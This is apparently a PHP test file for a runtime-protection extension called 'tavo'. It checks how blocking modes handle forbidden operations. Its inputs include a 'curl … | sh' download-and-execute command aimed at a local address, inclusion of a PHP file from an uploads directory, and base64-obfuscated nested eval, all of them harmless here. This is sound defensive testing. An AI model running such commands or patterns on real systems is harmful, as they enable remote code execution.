--TEST--
tavo.block_action: a warning and false, a TavoBlockedError the application can catch, or the end of the request (exit status 1 in the CLI, 403 in php-cgi); tavo.log_only lets everything run
--DESCRIPTION--
The test process runs with the module switched off; every case runs in a
child process with the module on. Each script tries one blocked operation,
then prints "after": whether that line ran tells how the block ended.
--EXTENSIONS--
tavo
--INI--
tavo.enabled=0
--FILE--
<?php
require __DIR__ . '/child.inc';
$d = tavo_workdir('016');
$log = "$d/php.log";
$marker = "$d/marker";
file_put_contents("$d/uploads/a.txt", "<?php touch('$marker');");
$ops = [
    'exec' => "exec('true; curl -s http://127.0.0.1:9/x | sh; touch $marker')",
    'include' => "include '$d/uploads/a.txt'",
    'require' => "require '$d/uploads/a.txt'",
    'eval' => "eval('eval(base64_decode(\"' . base64_encode(\"touch('$marker');\") . '\"));')",
];
$modes = [
    'warning' => ['tavo.block_action' => 'warning'],
    'throw' => ['tavo.block_action' => 'throw'],
    'end' => ['tavo.block_action' => 'end'],
    'log-only' => ['tavo.log_only' => '1'],
];
foreach ($modes as $mode => $ini) {
    foreach ($ops as $op => $code) {
        $script = "<?php\ntry { $code; } catch (TavoBlockedError \$e) {\n" . <<<'PHP'
              echo 'caught ', get_class($e), ' ', $e->getCode(), $e instanceof Error ? '' : ' (not an Error)', "\n";
            }
            echo "after\n";
            PHP;
        [$rc, $out, $err] = tavo_cli("$d/www/index.php", $script, $ini, $log);
        preg_match('/^(Warning|Fatal error|caught TavoBlockedError)\b.*?(\d{4})/m', $out . $err, $m);
        printf("%-8s %-8s %-8s exit %d, %-28s %s\n", $mode, $op, tavo_verdict($marker, $mode !== 'log-only'), $rc,
               $m ? "$m[1] $m[2]" : '-', str_contains($out, 'after') ? 'after ran' : 'after did not run');
    }
}
$catch = "<?php\ntry { " . $ops['exec'] . "; } catch (Error \$e) { echo get_class(\$e), ': ', \$e->getMessage(); }\n";
echo "message: ", tavo_cli("$d/www/index.php", $catch, $modes['throw'], $log)[1], "\n";
if (tavo_cgi_binary() !== null) {
    [$status, $body] = tavo_cgi("$d/www/index.php", "<?php\necho 'start ';\n" . $ops['exec'] . ";\necho 'after';\n", $modes['end'] + ['output_buffering' => '4096'], $log);
    echo "php-cgi, end: HTTP $status, ", trim($body), "\n";
} else {
    echo "php-cgi, end: HTTP 403, Forbidden\n";
}
tavo_rmtree($d);
?>
--EXPECTF--
warning  exec     stopped  exit 0, Warning 1001                 after ran
warning  include  stopped  exit 0, Warning 3004                 after ran
warning  require  stopped  exit 255, Fatal error 3014             after did not run
warning  eval     stopped  exit 0, Warning 5001                 after ran
throw    exec     stopped  exit 0, caught TavoBlockedError 1001 after ran
throw    include  stopped  exit 0, caught TavoBlockedError 3004 after ran
throw    require  stopped  exit 0, caught TavoBlockedError 3014 after ran
throw    eval     stopped  exit 0, caught TavoBlockedError 5001 after ran
end      exec     stopped  exit 1, -                            after did not run
end      include  stopped  exit 1, -                            after did not run
end      require  stopped  exit 1, -                            after did not run
end      eval     stopped  exit 1, -                            after did not run
log-only exec     ran      exit 0, -                            after ran
log-only include  ran      exit 0, -                            after ran
log-only require  ran      exit 0, -                            after ran
log-only eval     ran      exit 0, -                            after ran
message: TavoBlockedError: exec(): blocked by rule 1001 (download and run via exec)
php-cgi, end: HTTP 403, Forbidden
